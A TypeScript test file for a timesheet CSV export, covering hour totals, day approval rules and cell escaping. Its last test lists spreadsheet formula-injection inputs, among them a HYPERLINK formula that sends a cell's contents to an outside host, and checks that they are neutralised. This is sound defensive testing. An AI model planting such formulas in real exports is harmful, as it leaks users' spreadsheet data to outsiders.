/*
 * Checks the rows of both kinds of export and the csv text made from them. Small builders supply
 * entries for two days and three projects, and the expected tables show how hours are summed, when
 * a day counts as approved and which cells are escaped.
 */
import { expect, test } from 'vitest';
import { endOf } from '../hours/hours.ts';
import { approveeHeadings, buildApproveeExportRows, csvOf, ownRows } from './export-rows.ts';

const [monday, tuesday] = ['2026-12-14T08:00:00.000Z', '2026-12-15T08:00:00.000Z'];
const days = [monday, tuesday];
/**
 * Two projects share a name, so columns have to be matched by id; the comma in the first name
 * forces quotes in the csv.
 */
const projects = [
  { _id: 'a', name: 'Test, wet' },
  { _id: 'b', name: 'Test' },
  { _id: 'c', name: 'Test' },
];
/**
 * `more` is spread last, so a case can add approval or absence, or override a field.
 */
const entry = (projectID: string | null, tStart: string, hours: number, more: object = {}) => ({
  _id: `${projectID}${tStart}`,
  projectID,
  tStart,
  tEnd: endOf(tStart, hours),
  ...more,
});

test('the own file has every day and project, and adds up what is there twice', () => {
  // Project a gets 2 + 1.5 = 3.50 on Monday. The 4 hours of `gone` match no listed project and
  // appear nowhere.
  const entries = [entry('a', monday, 2), entry('a', monday, 1.5), entry('c', tuesday, 8), entry('gone', monday, 4)];
  expect(ownRows(days, projects, entries)).toEqual([
    ['day', 'Test, wet', 'Test', 'Test'],
    ['2026-12-14', '3.50', '0.00', '0.00'],
    ['2026-12-15', '0.00', '0.00', '8.00'],
  ]);
});

test('the file of an approver has a row for each day and person', () => {
  const approval = { approvedAt: '2026-12-18T10:00:00.000Z', approvedBy: { name: 'Inês' } };
  const timeApprovees = [
    { _id: 'p', name: 'Tom', timeSheetEntries: [entry('b', monday, 8, approval), entry('a', monday, 0)] },
    // Of the same name, and another person.
    { _id: 'q', name: 'Tom', timeSheetEntries: [entry(null, tuesday, 0, { absent: true }), null] },
  ];
  // Rows run by day first and then by person, so the two Toms alternate. The first keeps his
  // approval although his other entry has none, since that one has no hours.
  const rows = buildApproveeExportRows(days, projects, { timeApprovees });
  expect(csvOf([approveeHeadings(projects), ...rows]).split('\r\n')).toEqual([
    '\uFEFFName,Day,"Test, wet",Test,Test,Absent,Date approved,Approved by',
    'Tom,2026-12-14,0.00,8.00,0.00,false,2026-12-18T10:00:00.000Z,Inês',
    'Tom,2026-12-14,0.00,0.00,0.00,false,,',
    'Tom,2026-12-15,0.00,0.00,0.00,false,,',
    'Tom,2026-12-15,0.00,0.00,0.00,true,,',
  ]);
});

test('a day counts as approved when all of it is, since the last approval', () => {
  const approved = (projectID: string, day: number, name: string, hours = 4) =>
    entry(projectID, monday, hours, { approvedAt: `2026-12-${day}T10:00:00.000Z`, approvedBy: { name } });
  const absence = entry(null, monday, 0, { absent: true });
  // Without projects a row is name, day, absent, date and approver, so `slice(3)` leaves the last
  // two.
  const approvalOf = (...timeSheetEntries: ReturnType<typeof entry>[]) =>
    buildApproveeExportRows([monday], [], { timeApprovees: [{ _id: 'p', timeSheetEntries }] })[0].slice(3);
  const late = ['2026-12-19T10:00:00.000Z', 'Inês'];
  // The 19th wins over the 18th, and the unapproved entry of zero hours doesn't hold the day open.
  expect(approvalOf(approved('a', 19, 'Inês'), approved('b', 18, 'Tom'), entry('c', monday, 0))).toEqual(late);
  expect(approvalOf(approved('a', 19, 'Inês'), entry('b', monday, 1))).toEqual(['', '']);
  // An absence has zero hours too, but without approval it keeps the day open.
  expect(approvalOf(approved('a', 19, 'Inês', 0), absence)).toEqual(['', '']);
  // Nothing is open here, yet there is no approval to show either, so both cells stay empty.
  expect(approvalOf(entry('a', monday, 0))).toEqual(['', '']);
});

test('what people have typed is no formula in a spreadsheet, and numbers stay numbers', () => {
  const texts = [
    '=HYPERLINK("http://elsewhere/"&A2)',
    '+A1',
    '-e5',
    '@SUM(A1)',
    '\t=A1',
    '-1.5',
    '+2',
    '-0:01.3',
    '-',
    'a=b',
  ];
  // Splits only at commas followed by an even number of quotes, which are those outside quoted
  // cells. The empty first cell takes the byte order mark and is dropped.
  const [, ...written] = csvOf([['', ...texts]]).split(/,(?=(?:[^"]*"[^"]*")*[^"]*$)/);
  // An escaped cell starts with an apostrophe, after the opening quote if the cell is quoted.
  const isChanged = written.map((text) => /^"?'/.test(text));
  expect(isChanged).toEqual([true, true, true, true, true, false, false, false, false, false]);
});
